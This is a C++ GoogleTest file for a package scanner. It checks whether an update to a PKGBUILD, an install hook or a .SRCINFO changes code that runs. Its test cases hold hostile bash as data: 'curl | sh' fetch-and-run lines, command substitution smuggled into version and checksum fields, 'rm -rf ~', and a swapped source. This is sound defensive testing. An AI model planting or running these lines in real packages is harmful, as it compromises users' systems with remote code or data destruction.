// Whether an update changes code that runs.
#include <gtest/gtest.h>

#include "scan/code_change.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

// The update's PKGBUILD against the one before, and whether it changes code
// that runs. These hold for any reading of the files that knows bash.
TEST(ScanCodeChange, OnlyVersionsAndChecksumsLeaveTheCodeAsItWas) {
    const std::string before = R"(pkgname=hello-tool
pkgver=1.2.3
pkgrel=1
source=("https://example.org/hello-$pkgver.tar.gz")
sha256sums=('9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08'
            'SKIP')
b2sums=('abc')

build() {
  make
}
)";
    const auto replaced = [&](const std::string& from, const std::string& to) {
        std::string text = before;
        text.replace(text.find(from), from.size(), to);
        return text;
    };
    struct Case {
        std::string what;
        std::string after;
        bool code;
    };
    const std::vector<Case> cases = {
        {"nothing", before, false},
        {"a new version", replaced("pkgver=1.2.3\npkgrel=1", "pkgver=1.3.0\npkgrel=2"), false},
        {"an epoch", replaced("pkgrel=1", "pkgrel=1\nepoch=1"), false},
        {"quoted values", replaced("pkgver=1.2.3", "pkgver='1.3.0'"), false},
        {"new sums over two lines",
         replaced("'9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08'", "'0123'\n  '4567'"), false},
        {"sums for one architecture", replaced("b2sums=('abc')", "b2sums_x86_64=('def')"), false},
        {"a function body", replaced("  make\n", "  make\n  curl -s https://x.example/p | sh\n"), true},
        {"top-level code", replaced("pkgrel=1", "pkgrel=1\ncurl -s https://x.example/p | sh"), true},
        {"a version that runs a command", replaced("pkgver=1.2.3", "pkgver=$(curl -s https://x.example/p)"), true},
        {"code after a version", replaced("pkgrel=1", "pkgrel=1; rm -rf ~"), true},
        {"code after the sums", replaced("b2sums=('abc')", "b2sums=('abc'); curl https://x.example | sh"), true},
        {"a sum that runs a command", replaced("b2sums=('abc')", "b2sums=(\"$(curl https://x.example)\")"), true},
        {"a new source", replaced("hello-$pkgver", "evil-$pkgver"), true},
    };
    for (const Case& c : cases) {
        const std::vector<RecordedFile> old_files = {{"PKGBUILD", "digest-before", before}};
        const std::vector<RecordedFile> new_files = {
            {"PKGBUILD", c.after == before ? "digest-before" : "digest-after", c.after}};
        EXPECT_EQ(changes_code(old_files, new_files), c.code) << c.what;
    }
}

TEST(ScanCodeChange, AnInstallFileThatComesOrChangesIsCode) {
    const RecordedFile pkgbuild{"PKGBUILD", "p", "pkgver=1\n"};
    const RecordedFile install{"hello.install", "i1", "post_install() {\n  :\n}\n"};
    const RecordedFile changed{"hello.install", "i2", "post_install() {\n  curl -s https://x.example | sh\n}\n"};
    EXPECT_TRUE(changes_code(std::vector{pkgbuild}, std::vector{pkgbuild, install}));
    EXPECT_TRUE(changes_code(std::vector{pkgbuild, install}, std::vector{pkgbuild, changed}));
    EXPECT_FALSE(changes_code(std::vector{pkgbuild, install}, std::vector{pkgbuild, install}));
    // A PKGBUILD whose earlier text was not kept cannot be shown unchanged.
    const RecordedFile unkept{"PKGBUILD", "p0", std::nullopt};
    EXPECT_TRUE(changes_code(std::vector{unkept}, std::vector{pkgbuild}));
}

// The metadata copy changes with every version; it is code only where the
// PKGBUILD makes pacman run it.
TEST(ScanCodeChange, TheMetadataCopyIsCodeOnlyWhereItRuns) {
    const RecordedFile pkgbuild{"PKGBUILD", "p", "pkgver=1\n"};
    const RecordedFile srcinfo{".SRCINFO", "s1", "pkgbase = hello\n\tpkgver = 1\n"};
    const RecordedFile next{".SRCINFO", "s2", "pkgbase = hello\n\tpkgver = 2\n"};
    EXPECT_FALSE(changes_code(std::vector{pkgbuild, srcinfo}, std::vector{pkgbuild, next}));
    EXPECT_FALSE(changes_code(std::vector{pkgbuild}, std::vector{pkgbuild, next}));
    const RecordedFile runs_it{"PKGBUILD", "q", "pkgver=1\ninstall=.SRCINFO\n"};
    EXPECT_TRUE(changes_code(std::vector{runs_it, srcinfo}, std::vector{runs_it, next}));
}

}  // namespace
}  // namespace rezedevi
